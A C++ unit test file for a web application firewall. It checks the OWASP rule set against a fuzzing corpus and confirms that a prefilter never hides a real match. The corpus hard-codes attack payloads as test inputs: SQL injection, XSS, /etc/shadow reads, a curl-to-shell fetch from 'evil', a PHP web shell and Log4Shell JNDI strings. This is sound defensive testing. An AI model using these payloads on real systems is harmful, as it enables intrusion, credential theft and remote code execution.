// Loads the public rule set with the rule library registered, and runs requests through it; the
// prefilter is checked against the rule set's own expressions and phrase lists.

#include <fmt/format.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <random>
#include <set>

#include "pkg/base/text.h"
#include "pkg/regex/regex.h"
#include "pkg/url/url.h"
#include "tessark/registry.h"
#include "tessark/transaction.h"
#include "tessark/waf.h"

namespace tessark {
namespace {

// Without the variable the path is relative to the working directory, so the shared directory is
// then looked for beside the place the test is started from.
std::string SharedDir() {
  const char* root = getenv("VIGIL_SOURCE_DIR");
  return std::string(root ? root : ".") + "/../shared";
}

Config RuleSetConfig() {
  std::string crs = SharedDir() + "/crs";
  RegisterStandardLibrary();
  // Order matters: the setup file holds settings that the rules read, so it is loaded ahead of
  // them. Directives added to the result later come after the rules and can override what is set
  // here, as the comparison of the two engines below does.
  return Config()
      .WithDirectives("SecRuleEngine On\nSecRequestBodyAccess On\nSecResponseBodyAccess On")
      .WithDirectivesFromFile(crs + "/crs-setup.conf.example")
      .WithDirectivesFromFile(crs + "/rules/*.conf");
}

constexpr char kNeedsRuleSet[] =
    "needs ../shared/crs beside the checkout: the public rule set (OWASP CRS v4) with its rules "
    "and regression tests";

bool Available() { return access((SharedDir() + "/crs/rules").c_str(), R_OK) == 0; }

TEST(SharedRuleSet, LoadsUnmodifiedAndBlocksAnAttack) {
  if (!Available()) GTEST_SKIP() << kNeedsRuleSet;
  auto waf = NewWAF(RuleSetConfig());
  ASSERT_TRUE(waf.has_value()) << waf.error().text();
  EXPECT_GT((*waf)->rules.Count(), 300u);

  auto clean = (*waf)->NewTransaction();
  clean->ProcessConnection("10.0.0.1", 40000, "10.0.0.2", 80);
  clean->ProcessURI("/index.html?q=hello", "GET", "HTTP/1.1");
  clean->AddRequestHeader("Host", "example.com");
  clean->AddRequestHeader("User-Agent", "Mozilla/5.0");
  clean->AddRequestHeader("Accept", "text/html");
  EXPECT_FALSE(clean->ProcessRequestHeaders().has_value());
  // No body was written, but the call is still needed: it runs the body phase, where the rule set
  // adds up its scores and decides whether to block.
  EXPECT_FALSE(clean->ProcessRequestBody().interruption.has_value());

  auto attack = (*waf)->NewTransaction();
  attack->ProcessConnection("10.0.0.1", 40001, "10.0.0.2", 80);
  attack->ProcessURI("/index.php?id=1%27%20UNION%20SELECT%20password%20FROM%20users--", "GET",
                     "HTTP/1.1");
  attack->AddRequestHeader("Host", "example.com");
  attack->AddRequestHeader("User-Agent", "Mozilla/5.0");
  attack->AddRequestHeader("Accept", "text/html");
  attack->ProcessRequestHeaders();
  auto r = attack->ProcessRequestBody();
  ASSERT_TRUE(r.interruption.has_value());
  EXPECT_EQ(r.interruption->status, 403);
}

// Attack and clean texts from the given material, decoded as a rule sees them after its URL
// decoding (and a few as sent): the values and URIs of the rule set's own regression cases and
// libinjection's samples (SQL injection, XSS, and its false positives as clean text). A fixed
// sample of `limit` of them keeps the run short.
std::vector<std::string> MaterialTexts(size_t limit) {
  std::vector<std::string> lines;
  // YAML is read line by line, not parsed: a line is wanted only if one of the listed keys comes
  // first after its indentation, and the value is the rest of that line with its escapes as
  // written.
  auto add_file = [&](const std::filesystem::path& path, bool yaml) {
    std::ifstream in(path);
    std::string line;
    while (std::getline(in, line)) {
      if (yaml) {
        const size_t start = line.find_first_not_of(' ');
        if (start == std::string::npos) continue;
        std::string_view rest = std::string_view(line).substr(start);
        bool wanted = false;
        for (std::string_view key : {"uri: ", "data: ", "User-Agent: ", "Referer: ", "Cookie: "}) {
          if (rest.starts_with(key)) {
            rest.remove_prefix(key.size());
            wanted = true;
            break;
          }
        }
        if (!wanted) continue;
        if (rest.size() >= 2 && (rest.front() == '"' || rest.front() == '\'') &&
            rest.back() == rest.front()) {
          rest = rest.substr(1, rest.size() - 2);
        }
        // rest is a view into line, so the text is copied into a new string before line is
        // overwritten.
        line = std::string(rest);
      } else if (line.starts_with("#")) {
        continue;
      }
      // A tab at index 0 or 1 means at most one character of expected result ahead of the input,
      // so that prefix goes; a later tab is kept as part of the sample.
      if (const size_t tab = line.find('\t'); !yaml && tab != std::string::npos && tab <= 1) {
        line.erase(0, tab + 1);  // the XSS vector table: "<expected>\t<input>"
      }
      if (!line.empty()) lines.push_back(line);
    }
  };
  namespace fs = std::filesystem;
  const fs::path shared = SharedDir();
  if (fs::is_directory(shared / "crs/tests")) {
    for (const auto& e : fs::recursive_directory_iterator(shared / "crs/tests")) {
      if (e.path().extension() == ".yaml") add_file(e.path(), true);
    }
  }
  if (fs::is_directory(shared / "libinjection/samples")) {
    for (const auto& e : fs::directory_iterator(shared / "libinjection/samples")) {
      if (e.path().extension() == ".txt") add_file(e.path(), false);
    }
  }
  if (fs::exists(shared / "libinjection/tests-xss-4.0.3-vectors.tsv")) {
    add_file(shared / "libinjection/tests-xss-4.0.3-vectors.tsv", false);
  }
  // Directory iteration has no fixed order, so the lines are sorted and freed of duplicates before
  // the seeded shuffle; otherwise the same files could give a different sample from one machine to
  // the next.
  std::sort(lines.begin(), lines.end());
  lines.erase(std::unique(lines.begin(), lines.end()), lines.end());
  std::mt19937 rng(5);
  std::shuffle(lines.begin(), lines.end(), rng);
  if (lines.size() > limit) lines.resize(limit);
  std::vector<std::string> out;
  for (size_t i = 0; i < lines.size(); ++i) {
    std::string decoded = vigil::url::LenientQueryUnescape(lines[i]);
    // Of every eight lines, one is also kept as sent if decoding changes it, so the result can
    // exceed limit: 3000 lines give at most 3375 texts.
    if (i % 8 == 0 && decoded != lines[i]) out.push_back(lines[i]);
    out.push_back(std::move(decoded));
  }
  return out;
}

// Texts to try: attacks and ordinary values of many kinds (written here and from the given
// material), then random mixtures of pieces of the rule set's own expressions and phrases (so
// that they match now and then), with bytes outside ASCII (valid and not), NUL bytes, and long
// values made of many of them.
std::vector<std::string> Corpus(const WAF& waf, size_t random_texts, size_t material_texts,
                                size_t long_texts) {
  // Some literals are split because a hex escape takes in any hex digit that follows: the e after
  // \xaa or \x9f would join it. The text with a NUL is built with an explicit length, since it
  // would otherwise end at the NUL.
  std::vector<std::string> out = {
      "1' UNION SELECT password FROM users--",
      "<script>alert(1)</script>",
      "\"><img src=x onerror=alert(1)>",
      "../../../../etc/passwd",
      "; cat /etc/shadow",
      "$(curl http://evil/x.sh|sh)",
      "<?php system($_GET['c']); ?>",
      "${jndi:ldap://x/a}",
      "$${env:a:-${env:b:-$}{jndi:ldap://x}}}",
      "javascript:alert(document.cookie)",
      "' or 1=1 #",
      "admin'--",
      "select * from information_schema.tables",
      "%2e%2e%2f",
      "php://filter/read=convert.base64-encode/resource=index",
      "rO0ABQ",
      "{{7*7}}",
      "Mozilla/5.0 (X11; Linux x86_64; rv:120.0) Gecko/20100101 Firefox/120.0",
      "text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8",
      "en-GB,en;q=0.5",
      "session=8f14e45fceea167a5a36dedd4bea2543; theme=light",
      "books",
      "price_desc",
      "3",
      "some ordinary profile text number 17",
      "caf\xc3\xa9 cr\xc3\xa8me",
      "\xff\xfe<",
      std::string("a\0b", 3),
      "\xe2\x84\xaa"
      "elvin",
      "Stra\xc3\x9f"
      "e",
      "\r\n\t",
      std::string(5000, 'a') + "<script>"};
  std::vector<std::string> pieces = {
      " ",           "'", "\"", "(",  ")",        ";",    "|",
      "&",           "$", "{",  "}",  "<",        ">",    "/",
      "\\",          "=", "%",  "\n", "\xc3\xa9", "\xff", std::string(1, '\0'),
      "\xe2\x84\xaa"};
  for (const auto& head : waf.rules.GetRules()) {
    // Follows each chain from its head so that the operators of chained rules contribute pieces as
    // well.
    for (const Rule* r = head.get(); r != nullptr; r = r->Chain()) {
      const RuleOperatorParams* op = r->OperatorParams();
      if (op == nullptr) continue;
      if (const auto* phrases = op->op->Phrases()) {
        // At most 20 phrases per list, so that long word lists do not crowd out the other pieces.
        for (size_t i = 0; i < phrases->size() && i < 20; ++i) pieces.push_back((*phrases)[i]);
      }
      // Runs of ordinary characters in the expression's text.
      std::string run;
      // For example, union\s+select gives union and select; the lone s between them is too short
      // to keep.
      for (char c : op->data) {
        if (std::isalnum(static_cast<unsigned char>(c)) || c == '_' || c == '-' || c == ':') {
          run.push_back(c);
        } else {
          if (run.size() >= 2) pieces.push_back(run);
          run.clear();
        }
      }
      if (run.size() >= 2) pieces.push_back(run);
    }
  }
  std::mt19937 rng(11);
  for (size_t n = 0; n < random_texts; ++n) {
    std::string text;
    const size_t count = 1 + rng() % 8;
    for (size_t i = 0; i < count; ++i) {
      std::string piece = pieces[rng() % pieces.size()];
      if (rng() % 4 == 0) {
        for (auto& c : piece) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
      }
      text += piece;
    }
    out.push_back(std::move(text));
  }
  for (auto& text : MaterialTexts(material_texts)) out.push_back(std::move(text));
  // Long values: many texts one after the other, with filler, up to some tens of KiB.
  const size_t count = out.size();
  // count was taken before the loop, so these texts are not built from one another. Each grows to
  // at least 4096 * (n + 1) bytes: with 12 of them the last reaches 48 KiB.
  for (size_t n = 0; n < long_texts; ++n) {
    std::string text;
    while (text.size() < 4096 * (n + 1)) {
      text += out[rng() % count];
      // Even rounds fill with x, which joins onto neighbouring words, and odd rounds with blanks,
      // which leave word boundaries intact.
      text += std::string(rng() % 200, n % 2 ? ' ' : 'x');
    }
    out.push_back(std::move(text));
  }
  return out;
}

// The plain reference for phrase matching: a substring search after lower-casing both sides. Empty
// phrases are skipped because an empty string is found in any text and would turn every answer
// into a match.
bool PhraseOccurs(const std::vector<std::string>& phrases, std::string_view text) {
  std::string lower(text);
  for (auto& c : lower) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
  for (const auto& p : phrases) {
    std::string lp = p;
    for (auto& c : lp) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    if (!lp.empty() && lower.find(lp) != std::string::npos) return true;
  }
  return false;
}

// Every expression and phrase list of the rule set, on every text: whenever the exact matcher
// matches, the prefilter must have answered "may match".
TEST(SharedRuleSet, PrefilterNeverRulesOutAMatch) {
  if (!Available()) GTEST_SKIP() << kNeedsRuleSet;
  auto built = NewWAF(RuleSetConfig());
  ASSERT_TRUE(built.has_value()) << built.error().text();
  const WAF& waf = **built;
  ASSERT_TRUE(waf.prefilter);
  const Prefilter& pf = *waf.prefilter;
  const auto corpus = Corpus(waf, 1500, 3000, 12);
  size_t checked = 0, matched = 0, ruled_out = 0;
  std::set<std::string> failures;
  for (const auto& text : corpus) {
    std::vector<uint32_t> found;
    // One scan per text serves all the rules. When Find reports that it did not scan, the negated
    // flag tells Evaluate so, and the rules that match must still come out as possible.
    const bool scanned = pf.Find(text, found);
    for (const auto& head : waf.rules.GetRules()) {
      for (const Rule* r = head.get(); r != nullptr; r = r->Chain()) {
        const RulePrefilter& place = r->PrefilterPlace();
        if (place.slot < 0) continue;
        const RuleOperatorParams* op = r->OperatorParams();
        bool exact = false;
        if (const auto* re = op->op->Expression()) {
          exact = re->Match(text);
        } else {
          exact = PhraseOccurs(*op->op->Phrases(), text);
        }
        // Fresh zeroed words for each pair, as many as the slot asks for; place.id then picks this
        // rule's bit in them.
        std::vector<uint64_t> bits(pf.GetSlot(place.slot).words);
        pf.Evaluate(place.slot, place.database, found, !scanned, bits.data());
        const bool possible = Prefilter::Test(bits.data(), place.id);
        ++checked;
        matched += exact;
        ruled_out += !possible;
        if (exact && !possible) {
          failures.insert(fmt::format("rule {} {} on {}", head->ID(), op->data.substr(0, 80),
                                      vigil::base::GoQuote(text.substr(0, 120))));
        }
      }
    }
  }
  for (const auto& f : failures) ADD_FAILURE() << f;
  // The check means something: many exact matches, and most pairs ruled out.
  EXPECT_GT(matched, 1000u);
  EXPECT_GT(ruled_out, checked / 2);
}

// The whole engine with and without the prefilter: the same rules match, the same way.
TEST(SharedRuleSet, PrefilteredEvaluationMatchesPlainEvaluation) {
  if (!Available()) GTEST_SKIP() << kNeedsRuleSet;
  // Paranoia level 4 is the rule set's highest and asks for its strictest rules. DetectionOnly
  // comes after the earlier On and replaces it, so a match does not end the request and later
  // matches can be compared too.
  auto config = RuleSetConfig().WithDirectives(
      "SecAction \"id:900001,phase:1,pass,nolog,setvar:tx.blocking_paranoia_level=4,"
      "setvar:tx.detection_paranoia_level=4\"\nSecRuleEngine DetectionOnly");
  auto grouped = NewWAF(config);
  auto plain = NewWAF(config.WithPrefilter(false));
  ASSERT_TRUE(grouped.has_value()) << grouped.error().text();
  ASSERT_TRUE(plain.has_value()) << plain.error().text();
  const auto corpus = Corpus(**grouped, 300, 200, 3);
  // Everything but letters and digits is escaped, so a text with & or = stays one value: a&b
  // becomes a%26b. The unsigned loop variable keeps bytes above 127 to two hex digits.
  auto encode = [](std::string_view s) {
    std::string out;
    for (unsigned char c : s) {
      if (std::isalnum(c)) {
        out.push_back(static_cast<char>(c));
      } else {
        out += fmt::format("%{:02X}", c);
      }
    }
    return out;
  };
  auto run = [&](WAF& waf, size_t i) {
    const std::string& a = corpus[i];
    // The second text depends only on i, so both engines get the same request: i = 0 pairs text 0
    // with text 3, and i = 1 pairs text 1 with text 10.
    const std::string& b = corpus[(i * 7 + 3) % corpus.size()];
    auto tx = waf.NewTransaction();
    tx->ProcessConnection("10.0.0.1", 40000, "10.0.0.2", 80);
    tx->ProcessURI("/p/" + encode(b.substr(0, 40)) + "?q=" + encode(a) + "&" + encode(b) + "=1",
                   i % 2 ? "GET" : "POST", "HTTP/1.1");
    tx->AddRequestHeader("Host", "example.com");
    // Every third request carries the raw text here, as does Referer in all of them, so rules also
    // see bytes that were not URL-encoded.
    tx->AddRequestHeader("User-Agent", i % 3 ? "Mozilla/5.0" : b);
    tx->AddRequestHeader("Cookie", "c=" + encode(b) + "; " + encode(a.substr(0, 10)) + "=2");
    tx->AddRequestHeader("Referer", a);
    if (i % 2 == 0) {
      const std::string body = "f=" + encode(b) + "&g=" + encode(a);
      // The content type and length have to be added before ProcessRequestHeaders, and the body
      // written between it and ProcessRequestBody.
      tx->AddRequestHeader("Content-Type", "application/x-www-form-urlencoded");
      tx->AddRequestHeader("Content-Length", std::to_string(body.size()));
      tx->ProcessRequestHeaders();
      tx->WriteRequestBody(body);
    } else {
      tx->ProcessRequestHeaders();
    }
    tx->ProcessRequestBody();
    tx->ProcessLogging();
    std::vector<std::string> out;
    for (const auto& m : tx->MatchedRules()) {
      // One line per matched rule, in the order reported, of the form id|key=value|key=value.
      // Comparing these lines covers the order and the matched data, not just the ids.
      std::string line = std::to_string(m.rule->ID());
      for (const auto& d : m.matched_datas) line += "|" + d.key + "=" + d.value;
      out.push_back(line);
    }
    return out;
  };
  size_t matches = 0;
  for (size_t i = 0; i < corpus.size(); ++i) {
    const auto want = run(**plain, i);
    const auto got = run(**grouped, i);
    matches += want.size();
    EXPECT_EQ(got, want) << "request " << i << ": " << corpus[i];
  }
  // Equal empty lists would pass too, so the run must average more than ten matches a request.
  EXPECT_GT(matches, corpus.size() * 10);
}

}  // namespace
}  // namespace tessark
